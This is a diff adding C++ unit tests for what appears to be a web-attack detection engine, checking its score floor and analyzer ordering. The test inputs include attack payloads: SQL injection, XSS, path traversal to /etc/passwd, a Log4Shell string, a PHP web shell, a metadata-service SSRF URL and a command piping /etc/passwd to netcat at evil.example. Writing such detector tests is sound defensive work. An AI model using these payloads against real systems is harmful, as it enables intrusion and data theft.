@@ -2,6 +2,7 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <string>
 #include <vector>
 
@@ -133,6 +134,77 @@ TEST(SemanticScan, VerdictDoesNotDependOnTaskOrder) {
   for (const auto& t : texts) {
     semanticResult first = SemanticScan(t, c);
     for (int i = 0; i < 200; ++i) ASSERT_EQ(SemanticScan(t, c), first) << i;
+  }
+}
+
+// A floor skips analyzers that cannot score above it: the result is the full one whenever that
+// scores above the floor, and never more than the floor otherwise.
+TEST(SemanticScan, FloorKeepsEveryFindingAboveIt) {
+  RuleMap m = fullRuleMap(180);
+  m[932].BaseScore = 200;
+  SemanticConfig c = SemanticScanConfigFrom(150, &m);
+  c.EnableXSSSemantic = true;
+  const std::vector<std::string> texts = {
+      "1' UNION SELECT username, password FROM users--",
+      "<img src=x onerror=alert(1)>",
+      "127.0.0.1; cat /etc/passwd | nc evil.example 4444",
+      "../../../../etc/passwd",
+      "${jndi:ldap://evil.example/a}",
+      "__import__('os').system('id')",
+      "<?php system($_GET['c']); ?>",
+      "http://169.254.169.254/latest/meta-data/",
+      "<img src=x onerror=alert(1)> 1' OR '1'='1 ; cat /etc/passwd",
+      "hello world, how are you today",
+      std::string(1100, 'a') + " <img src=x onerror=alert(1)> ../../etc/passwd",
+  };
+  for (const auto& t : texts) {
+    const semanticResult full = SemanticScan(t, c);
+    for (int64_t floor : {0, 100, 150, 179, 180, 190, 200}) {
+      const semanticResult r = SemanticScan(t, c, floor);
+      if (full.score > floor) {
+        EXPECT_EQ(r, full) << t << " floor " << floor;
+      } else {
+        EXPECT_LE(r.score, floor) << t << " floor " << floor;
+      }
+    }
+  }
+}
+
+// Analyzers run strongest first and stop at the first finding; the answer is still the strongest,
+// with list order deciding between equal scores.
+TEST(SemanticScan, StrongestFirstMatchesEveryAnalyzerAlone) {
+  const std::vector<std::pair<int64_t, const char*>> families = {
+      {942, "SEMANTIC_SQL"}, {941, "SEMANTIC_XSS"}, {932, "SEMANTIC_CMD"},  {933, "SEMANTIC_PHP"},
+      {934, "SEMANTIC_PYTHON"}, {930, "SEMANTIC_LFI"}, {935, "SEMANTIC_SSRF"}, {944, "SEMANTIC_JAVA"}};
+  const std::string text = "<img src=x onerror=alert(1)> 1' OR '1'='1 ; cat /etc/passwd ../../etc/shadow";
+  // Each analyzer alone: which of them find this text.
+  std::vector<bool> finds;
+  for (const auto& [family, reason] : families) {
+    RuleMap m;
+    m[family] = {"x", 100, 1, 0.9};
+    if (family != 942) m[942] = {"SQLi", 0, 1, 0.9};
+    SemanticConfig c = SemanticScanConfigFrom(150, &m);
+    c.EnableXSSSemantic = family == 941;
+    const semanticResult r = SemanticScan(text, c);
+    finds.push_back(r.reason == reason);
+  }
+  ASSERT_GE(std::count(finds.begin(), finds.end(), true), 3);
+  // Scores that rank them in several orders: the winner is the first finder of the top score.
+  const std::vector<std::vector<int64_t>> scoreSets = {
+      {180, 150, 200, 190, 190, 180, 180, 190}, {100, 100, 100, 100, 100, 100, 100, 100},
+      {120, 200, 110, 130, 140, 150, 160, 170}, {200, 190, 180, 170, 160, 150, 140, 130}};
+  for (const auto& scores : scoreSets) {
+    RuleMap m;
+    for (size_t i = 0; i < families.size(); ++i) m[families[i].first] = {"x", scores[i], 1, 0.9};
+    SemanticConfig c = SemanticScanConfigFrom(150, &m);
+    c.EnableXSSSemantic = true;
+    int64_t top = 0;
+    std::string want;
+    for (size_t i = 0; i < families.size(); ++i)
+      if (finds[i] && scores[i] > top) top = scores[i], want = families[i].second;
+    const semanticResult r = SemanticScan(text, c);
+    EXPECT_EQ(r.score, top);
+    EXPECT_EQ(r.reason, want) << scores[0] << " " << scores[1];
   }
 }
 
